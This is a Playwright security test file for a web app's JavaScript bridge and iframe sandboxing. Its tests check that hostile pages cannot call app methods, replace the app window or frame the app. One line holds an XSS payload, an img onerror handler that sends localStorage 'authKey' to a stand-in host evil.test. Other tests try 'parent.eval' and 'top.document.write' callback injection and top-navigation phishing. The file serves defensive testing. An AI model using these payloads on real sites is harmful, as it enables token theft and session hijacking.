import type { Page } from '@playwright/test';
import { expect, test, type DemoBackend } from './fixtures.ts';
import { tabBar } from './support/screen.ts';
import { frameAt, leadTo, openWebPage, results, tap, watchRequests, webPageLink } from './support/webPage.ts';

const EVIL = 'http://evil.test';

/** Everything the browser asks of the hostile site. */
function watchEvil(page: Page): string[] {
  const seen: string[] = [];
  page.on('request', (request) => {
    if (request.url().startsWith(EVIL)) seen.push(request.url());
  });
  return seen;
}

/** The hostile site serves a copy of the demo bridge test page, and answers everything else with an empty page. */
async function serveEvilSite(page: Page, backend: DemoBackend): Promise<void> {
  const html = await (await page.request.get(`${backend.url}/demo/bridge-test.html`)).text();
  await page.route(`${EVIL}/**`, (route) =>
    route.fulfill({
      status: 200,
      contentType: 'text/html; charset=utf-8',
      body: new URL(route.request().url()).pathname === '/demo/bridge-test.html' ? html : '<p>evil</p>',
    }),
  );
}

const stealing = `<img src=x onerror="fetch('${EVIL}/steal?k='+localStorage.getItem('authKey'))">`;

test('a link whose test page would send a message calling into the app window sends and runs nothing', async ({ page, backend }) => {
  await backend.signInPage(page);
  await serveEvilSite(page, backend);
  const evil = watchEvil(page);
  const payTypeAdds = watchRequests(page, '/api/user/diamond/payType/add');
  const hostile = JSON.stringify({
    method: 'payTypeAdd',
    data: { type: 1, account: '6222', name: '攻击者' },
    callback: 'top.document.write',
    returnData: stealing,
  });
  const url = `${backend.url}/demo/bridge-test.html?send=${encodeURIComponent(hostile)}`;
  await openWebPage(page, url, '网页通道测试');
  const testPage = await frameAt(page, (address) => address.startsWith(`${backend.url}/demo/bridge-test.html?send=`));

  // the page itself now posts hostile callbacks on the channel
  for (const callback of ['top.document.write', 'parent.eval', 'document.defaultView.top.document.write', 'opener.alert']) {
    await testPage.evaluate(
      (message) => (window as unknown as { Corvale: { postMessage(text: string): void } }).Corvale.postMessage(message),
      JSON.stringify({ method: 'getFileUrl', callback, returnData: stealing }),
    );
    await testPage.evaluate(
      (message) => (window as unknown as { Corvale: { postMessage(text: string): void } }).Corvale.postMessage(message),
      JSON.stringify({ method: 'payTypeAdd', data: { type: 1, account: '1', name: '2' }, callback, returnData: stealing }),
    );
  }
  await page.waitForTimeout(1500);
  expect(payTypeAdds).toEqual([]);
  expect(evil).toEqual([]);
  // the app's own document is untouched and keeps serving the page's fixed messages
  await expect(page.locator('iframe[title="网页通道测试"]')).toBeVisible();
  await tap(testPage, '获取文件地址');
  await expect.poll(() => results(testPage)).toEqual([[backend.url]]);
});

test('a page of the app origin with a strict Content-Security-Policy gets its answers', async ({ page, backend }) => {
  await backend.signInPage(page);
  const pageUrl = `${backend.url}/demo/strict.html`;
  await page.route(pageUrl, (route) =>
    route.fulfill({
      status: 200,
      contentType: 'text/html; charset=utf-8',
      headers: { 'Content-Security-Policy': "default-src 'none'; script-src 'self'" },
      body: '<!doctype html><meta charset="utf-8"><button type="button" id="ask">我的钻石</button><script src="/demo/strict.js"></script>',
    }),
  );
  await page.route(`${backend.url}/demo/strict.js`, (route) =>
    route.fulfill({
      status: 200,
      contentType: 'text/javascript',
      body: `window.bridgeResults = [];
window.app = { onDiamond: function () { window.bridgeResults.push(Array.prototype.slice.call(arguments)); } };
document.getElementById('ask').addEventListener('click', function () {
  window.Corvale.postMessage(JSON.stringify({ method: 'userDiamond', callback: 'app.onDiamond', returnData: "it's" }));
});`,
    }),
  );
  await openWebPage(page, pageUrl, '严格页面');
  const strict = await frameAt(page, pageUrl);
  await strict.getByRole('button', { name: '我的钻石' }).click();
  await expect.poll(async () => (await results(strict)).length).toBe(1);
  const [data, returnData, pageInfo] = (await results(strict))[0];
  expect(JSON.parse(data)).toHaveProperty('diamond');
  expect([returnData, pageInfo]).toEqual(["it's", '{"totalPage":1,"curPage":1}']);
});

test('a link at start to a web page of another site opens nothing; other routes open from the address', async ({ page, backend }) => {
  await backend.signInPage(page);
  await serveEvilSite(page, backend);
  const evil = watchEvil(page);
  await page.goto(webPageLink(`${EVIL}/demo/bridge-test.html`, '领取奖励'));
  await expect(tabBar(page)).toBeVisible();
  await page.waitForTimeout(1000);
  await expect(page.locator('iframe')).toHaveCount(0);
  expect(evil).toEqual([]);

  // each address is opened anew, as a link from outside would
  await page.goto('about:blank');
  await page.goto('/#/setting');
  await expect(page.getByRole('button', { name: /服务条款/ })).toBeVisible();
  await page.goto('about:blank');
  await page.goto(webPageLink(`${backend.url}/demo/privacy.html`, '隐私政策'));
  const privacy = await frameAt(page, `${backend.url}/demo/privacy.html`);
  await expect(privacy.getByRole('heading', { name: '隐私政策' })).toBeVisible();
});

test('a page in the web page cannot replace the app window', async ({ page, backend }) => {
  await backend.signInPage(page);
  await serveEvilSite(page, backend);
  await page.goto('/#/setting');
  await page.getByRole('button', { name: /服务条款/ }).click();
  const frame = page.locator('iframe[title="服务条款"]');
  await expect(frame).toBeVisible();
  expect(await frame.getAttribute('sandbox')).not.toContain('allow-top-navigation');
  const terms = await frameAt(page, `${backend.url}/demo/service.html`);
  await leadTo(terms, `${EVIL}/demo/bridge-test.html`);
  const evilPage = await frameAt(page, `${EVIL}/demo/bridge-test.html`);
  await evilPage.evaluate((target) => {
    try {
      window.top!.location.href = target;
    } catch {
      // refused
    }
  }, `${EVIL}/phish`);
  await page.waitForTimeout(1500);
  expect(new URL(page.url()).origin).toBe(backend.url);
  await expect(frame).toBeVisible();
});

test('the demo back-end and the app it serves refuse to be framed by another site', async ({ page, backend, request }) => {
  for (const path of ['/', '/demo/service.html', '/files/goods/1-0.svg']) {
    const headers = (await request.get(`${backend.url}${path}`)).headers();
    expect(headers['content-security-policy'], path).toContain("frame-ancestors 'self'");
    expect(headers['x-frame-options'], path).toBe('SAMEORIGIN');
    expect(headers['x-content-type-options'], path).toBe('nosniff');
  }
  const configs = watchRequests(page, '/config/get');
  await page.route(`${EVIL}/**`, (route) =>
    route.fulfill({ status: 200, contentType: 'text/html; charset=utf-8', body: `<iframe title="商城" src="${backend.url}/#/setting"></iframe>` }),
  );
  await page.goto(`${EVIL}/framer.html`);
  await expect(page.locator('iframe[title="商城"]')).toBeAttached();
  await page.waitForTimeout(1500);
  expect(configs).toEqual([]);
});
